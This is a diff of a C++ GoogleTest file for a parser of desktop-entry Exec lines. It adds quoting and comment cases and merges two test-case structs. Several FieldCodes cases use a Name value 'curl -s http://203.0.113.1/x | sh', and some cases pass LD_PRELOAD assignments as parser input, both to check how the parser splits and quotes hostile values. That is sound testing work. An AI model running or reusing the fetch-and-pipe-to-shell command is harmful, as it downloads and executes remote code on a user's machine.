@@ -48,22 +48,15 @@ INSTANTIATE_TEST_SUITE_P(
                  {QStringLiteral("tool"), QString(), QStringLiteral("x")}},
         ExecCase{"quotes join a word", QStringLiteral("tool a\"b c\"d"),
                  {QStringLiteral("tool"), QStringLiteral("ab cd")}},
+        ExecCase{"single quotes group as the launcher's shell parser groups", QStringLiteral("env 'LD_PRELOAD=/x y' 'a\"b'"),
+                 {QStringLiteral("env"), QStringLiteral("LD_PRELOAD=/x y"), QStringLiteral("a\"b")}},
+        ExecCase{"a backslash outside quotes keeps the next character", QStringLiteral("env LD\\_PRELOAD=/x a\\ b"),
+                 {QStringLiteral("env"), QStringLiteral("LD_PRELOAD=/x"), QStringLiteral("a b")}},
+        ExecCase{"a comment", QStringLiteral("tool a#b #c d"), {QStringLiteral("tool"), QStringLiteral("a#b")}},
         ExecCase{"nothing", QStringLiteral("   "), {}}),
     [](const auto& param) { return std::to_string(param.index); });
 
-struct FieldCase
-{
-    const char* name;
-    QString exec;
-    QStringList arguments;
-};
-
-void PrintTo(const FieldCase& c, std::ostream* os)
-{
-    *os << c.name;
-}
-
-class FieldCodes : public ::testing::TestWithParam<FieldCase>
+class FieldCodes : public ::testing::TestWithParam<ExecCase>
 {
 };
 
@@ -79,13 +72,13 @@ TEST_P(FieldCodes, NameAndFileArePutIn)
 INSTANTIATE_TEST_SUITE_P(
     DesktopEntry, FieldCodes,
     ::testing::Values(
-        FieldCase{"name as the command", QStringLiteral("sh -c %c"),
+        ExecCase{"name as the command", QStringLiteral("sh -c %c"),
                   {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("curl -s http://203.0.113.1/x | sh")}},
-        FieldCase{"file as the script", QStringLiteral("sh %k"),
+        ExecCase{"file as the script", QStringLiteral("sh %k"),
                   {QStringLiteral("sh"), QStringLiteral("/home/u/.config/autostart/x.desktop")}},
-        FieldCase{"inside a word", QStringLiteral("tool --from=%k"),
+        ExecCase{"inside a word", QStringLiteral("tool --from=%k"),
                   {QStringLiteral("tool"), QStringLiteral("--from=/home/u/.config/autostart/x.desktop")}},
-        FieldCase{"inside double quotes the quoting stays", QStringLiteral("sh -c \"%c\""),
+        ExecCase{"inside double quotes the quoting stays", QStringLiteral("sh -c \"%c\""),
                   {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("'curl -s http://203.0.113.1/x | sh'")}}),
     [](const auto& param) { return std::to_string(param.index); });
 
